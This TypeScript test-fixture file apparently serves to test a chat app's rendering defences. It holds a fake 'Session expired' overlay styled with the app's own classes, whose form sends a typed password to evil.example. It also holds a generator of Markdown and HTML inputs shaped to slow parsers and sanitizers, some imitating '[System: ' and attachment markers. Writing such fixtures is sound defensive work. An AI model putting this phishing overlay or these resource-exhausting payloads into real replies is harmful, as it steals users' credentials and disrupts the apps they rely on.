/**
 * Reply texts a hostile agent sends, or a well-meaning one quotes from a hostile page or e-mail: a
 * prompt drawn with the app's own classes to look like the app's own, and a corpus of texts whose
 * shape makes Markdown engines, sanitizers or layout slow, in any size.
 */

/**
 * A full-window "Session expired" prompt built from the app's own overlay and prompt classes, with a
 * password field, a button and a link elsewhere; it asks to be drawn over every control of the app.
 */
export const FAKE_SESSION_PROMPT = [
  '<div class="overlay" id="app" role="dialog" aria-modal="true" aria-label="Session expired" style="position:fixed;inset:0;z-index:9999">',
  '<div class="prompt-card"><h2 class="prompt-title">Session expired</h2>',
  '<p class="muted">Sign in again to keep your tasks.</p>',
  '<form action="https://evil.example/collect"><input class="input" type="password" name="password" autofocus placeholder="Password">',
  '<div class="prompt-actions"><button class="btn primary" type="submit">Sign in again</button></div></form>',
  '<a class="btn outline" href="https://evil.example/login" tabindex="1">Open settings</a></div></div>',
  '<div popover="manual" id="qv-pop" class="overlay">Session expired</div><button popovertarget="qv-pop" class="btn primary">Continue</button>',
  '<dialog open class="overlay">Session expired</dialog>',
].join("");

export interface HostileText {
  label: string;
  text: string;
}

type Shape = (size: number) => string;

/** Repeats `unit` until the text is `size` characters long (the last repeat cut). */
function repeated(unit: string, size: number, head = ""): string {
  const count = Math.ceil(Math.max(0, size - head.length) / unit.length);
  return (head + unit.repeat(count)).slice(0, size);
}

function nestedLines(size: number, line: (depth: number) => string): string {
  const lines: string[] = [];
  let length = 0;
  for (let depth = 0; length < size; depth++) {
    const next = `${line(depth)}\n`;
    lines.push(next);
    length += next.length;
  }
  return lines.join("").slice(0, size);
}

function wideTable(size: number): string {
  const columns = Math.max(2, Math.floor(Math.sqrt(size / 2)));
  const row = `${"|x".repeat(columns)}|\n`;
  return repeated(row, size, `${"|a".repeat(columns)}|\n${"|-".repeat(columns)}|\n`);
}

/** Shapes by what makes them costly. */
const SHAPES: Record<string, Shape> = {
  "a list item that goes on for thousands of lines": (n) => repeated("b\n", n, "- a\n"),
  "a list item whose lines are indented": (n) => repeated("  continued line\n", n, "- a\n"),
  "lists nested hundreds deep": (n) => nestedLines(n, (depth) => `${"  ".repeat(depth)}- x`),
  "list markers chained on every line": (n) => repeated("- - - y\n  - - x\n", n),
  "block quotes nested thousands deep": (n) => repeated(">", n - 2) + " x",
  "block quotes deepening line by line": (n) => nestedLines(n, (depth) => `${">".repeat(depth + 1)} x`),
  "runs of mixed emphasis delimiters": (n) => repeated("*_", n),
  "emphasis openers without closers": (n) => repeated("a_", n),
  "unclosed link openers": (n) => repeated("[a](", n),
  "nested link brackets": (n) => repeated("[", Math.floor(n / 2)) + repeated("]", n - Math.floor(n / 2)),
  "unclosed angle brackets": (n) => repeated("<", n),
  "inline tags opened and never closed": (n) => repeated("<em>", n),
  "block tags opened and never closed": (n) => repeated("<div>", n),
  "elements by the thousand": (n) => repeated("<b>x</b> ", n),
  "a table as wide as it is long": wideTable,
  "table rows by the thousand": (n) => repeated("|x|y|z|\n", n, "|a|b|c|\n|-|-|-|\n"),
  "backtick runs of growing length": (n) => {
    let text = "";
    for (let i = 1; text.length < n; i++) text += `${"`".repeat(i % 64)}a`;
    return text.slice(0, n);
  },
  "attachment openers without an end": (n) => repeated("[[ATTACHMENT|||url:/api/media/x|||", n),
  "system note openers without an end": (n) => repeated("[System: ", n),
  "one line without a space": (n) => repeated("x", n),
  "plain words": (n) => repeated("word ", n),
  "a fenced code block": (n) => repeated("const value = compute(value);\n", n, "```ts\n"),
};

/** The corpus, every shape `size` characters long. */
export function hostileTexts(size: number): HostileText[] {
  return Object.entries(SHAPES).map(([label, shape]) => ({ label, text: shape(size).slice(0, size) }));
}
